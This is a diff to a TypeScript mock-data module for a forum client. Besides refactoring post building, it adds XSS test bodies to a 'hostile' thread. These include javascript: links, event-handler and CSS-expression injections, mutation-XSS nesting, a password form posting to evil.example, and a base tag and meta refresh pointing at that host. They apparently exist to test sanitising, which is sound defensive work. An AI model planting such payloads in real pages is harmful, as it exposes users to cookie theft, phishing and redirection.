@@ -3,6 +3,7 @@
 // small print, smileys and the odd bracket link left in the text.
 import { seeded } from './random';
 import { BOARDS, THREADS, boardName, type SampleThread } from './threads';
+import { SHOWCASE_THREADS, showcasePostsOf } from './showcase_threads';
 
 export interface SamplePost {
   pid: string;
@@ -17,6 +18,8 @@ export interface SamplePost {
   bbc: string;
   step: string;
   quote: string;
+  /** A post that is always this many seconds old when it is sent (its `dateline` is then set per request). */
+  secondsAgo?: number;
 }
 
 /** A board the client does not show (not in the board groups), with threads of its own. */
@@ -35,11 +38,11 @@ export const HOSTILE_TID = '3200002';
 const HOSTILE_THREADS: SampleThread[] = [
   {
     fid: BOARDS[0].fid, tid: HOSTILE_TID, subject: '【测试】有人在帖子里放了奇怪的代码', author: '北岸的树', authorid: '10002',
-    replies: '4', views: '88', dateline: '1767312000', lastpost: '1767315600', tpics: '0',
+    replies: '7', views: '88', dateline: '1767312000', lastpost: '1767315600', tpics: '0',
   },
 ];
 
-export const ALL_THREADS: SampleThread[] = [...THREADS, ...HIDDEN_THREADS, ...HOSTILE_THREADS];
+export const ALL_THREADS: SampleThread[] = [...THREADS, ...HIDDEN_THREADS, ...HOSTILE_THREADS, ...SHOWCASE_THREADS];
 
 export function findThread(tid: string): SampleThread | undefined {
   return ALL_THREADS.find((t) => t.tid === tid);
@@ -121,6 +124,14 @@ const HOSTILE_BODIES = [
   '<p><a href="javascript:alert(document.cookie)">点击领取器材优惠券</a></p><iframe src="http://evil.example/"></iframe>',
   '<style>body{display:none}</style><p>[url=http://www.drune.localhost/" onclick="alert(1)]官方活动页面[/url]</p><img src="x.jpg" onerror="alert(2)">',
   '<p><a href=" jav&#x09;ascript:alert(3)">另一种写法</a><svg><script>alert(4)</script></svg>正常文字</p>',
+  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:url(http://evil.example/x.png)" onclick="alert(5)">全屏遮罩</div>' +
+    '<p style="color: red; width: expression(alert(6)); font-weight: bold">样式注入</p>',
+  '<p><a id="__app" name="history" href="data:text/html,&lt;script&gt;alert(7)&lt;/script&gt;">数据链接</a></p>' +
+    '<form action="http://evil.example/"><input name="password" autofocus onfocus="alert(8)"></form><p>表单之后</p>',
+  '<div class="quote"><blockquote><span class="text-muted" data-tid="1&quot; onclick=&quot;alert(9)" data-pid="javascript:alert(9)">坏人 发表于 2026-01-01 10:00</span><br>' +
+    '<img src="javascript:alert(10)"><a href="javascript:void(0)">引用里的链接</a></blockquote></div>',
+  '<details open ontoggle="alert(11)"><summary>展开</summary>内容</details><math><mtext><table><mglyph><style><img src=x onerror=alert(12)></style></mglyph></table></mtext></math>' +
+    '<base href="http://evil.example/"><meta http-equiv="refresh" content="0;url=http://evil.example/"><p>最后一段</p>',
 ];
 
 function bodyFor(thread: SampleThread, index: number, earlier: SamplePost[], rnd: ReturnType<typeof seeded>): string {
@@ -167,6 +178,12 @@ export function setPosts(tid: string, posts: SamplePost[]): void {
 export function postsOf(thread: SampleThread): SamplePost[] {
   const held = cache.get(thread.tid);
   if (held) return held;
+  const written = showcasePostsOf(thread.tid);
+  if (written) {
+    const posts = written.map((p, i) => samplePost(thread, i, { uid: p.authorid, name: p.author }, p.message, Number(thread.dateline) + p.after, { secondsAgo: p.secondsAgo }));
+    cache.set(thread.tid, posts);
+    return posts;
+  }
   const rnd = seeded(Number(thread.tid) || 7);
   const count = Number(thread.replies) + 1;
   const posts: SamplePost[] = [];
@@ -174,25 +191,46 @@ export function postsOf(thread: SampleThread): SamplePost[] {
   for (let i = 0; i < count; i++) {
     const writer = i === 0 ? { uid: thread.authorid, name: thread.author } : rnd.next() < 0.15 ? { uid: thread.authorid, name: thread.author } : rnd.pick(WRITERS);
     const message = bodyFor(thread, i, posts, rnd);
-    const bbc = message.replace(/<[^>]+>/g, '').slice(0, 200);
-    const pid = String(Number(thread.tid) * 1000 + i + 1);
-    const post: SamplePost = {
-      pid,
-      tid: thread.tid,
-      fid: thread.fid,
-      first: i === 0 ? '1' : '0',
-      author: writer.name,
-      authorid: writer.uid,
-      subject: i === 0 ? thread.subject : '',
-      dateline: String(time),
-      message,
-      bbc,
-      step: String(i + 1),
-      quote: `[quote][size=2][color=#999999]${writer.name} 发表于 ${forumDate(time)}[/color][/size]\n${bbc.slice(0, 60)}[/quote]`,
-    };
-    posts.push(post);
+    posts.push(samplePost(thread, i, writer, message, time));
     time += 60 + rnd.int(0, 3600);
   }
   cache.set(thread.tid, posts);
   return posts;
+}
+
+/** Whether a member id wrote a thread, or a post of a thread that has been read. */
+export function knownAuthor(uid: string): boolean {
+  if (ALL_THREADS.some((t) => t.authorid === uid)) return true;
+  for (const posts of cache.values()) if (posts.some((p) => p.authorid === uid)) return true;
+  return false;
+}
+
+/**
+ * The post at `i` (0-based) of `thread` as the services answer it; `bbc` is the
+ * source the member wrote (plain text of the message when not given), and
+ * `quoteDate` the date its quotation shows.
+ */
+export function samplePost(
+  thread: SampleThread,
+  i: number,
+  writer: { uid: string; name: string },
+  message: string,
+  time: number,
+  { bbc = message.replace(/<[^>]+>/g, '').slice(0, 200), quoteDate = forumDate(time), secondsAgo }: { bbc?: string; quoteDate?: string; secondsAgo?: number } = {},
+): SamplePost {
+  return {
+    pid: String(Number(thread.tid) * 1000 + i + 1),
+    tid: thread.tid,
+    fid: thread.fid,
+    first: i === 0 ? '1' : '0',
+    author: writer.name,
+    authorid: writer.uid,
+    subject: i === 0 ? thread.subject : '',
+    dateline: String(time),
+    message,
+    bbc,
+    step: String(i + 1),
+    quote: `[quote][size=2][color=#999999]${writer.name} 发表于 ${quoteDate}[/color][/size]\n${bbc.slice(0, 60)}[/quote]`,
+    ...(secondsAgo === undefined ? {} : { secondsAgo }),
+  };
 }
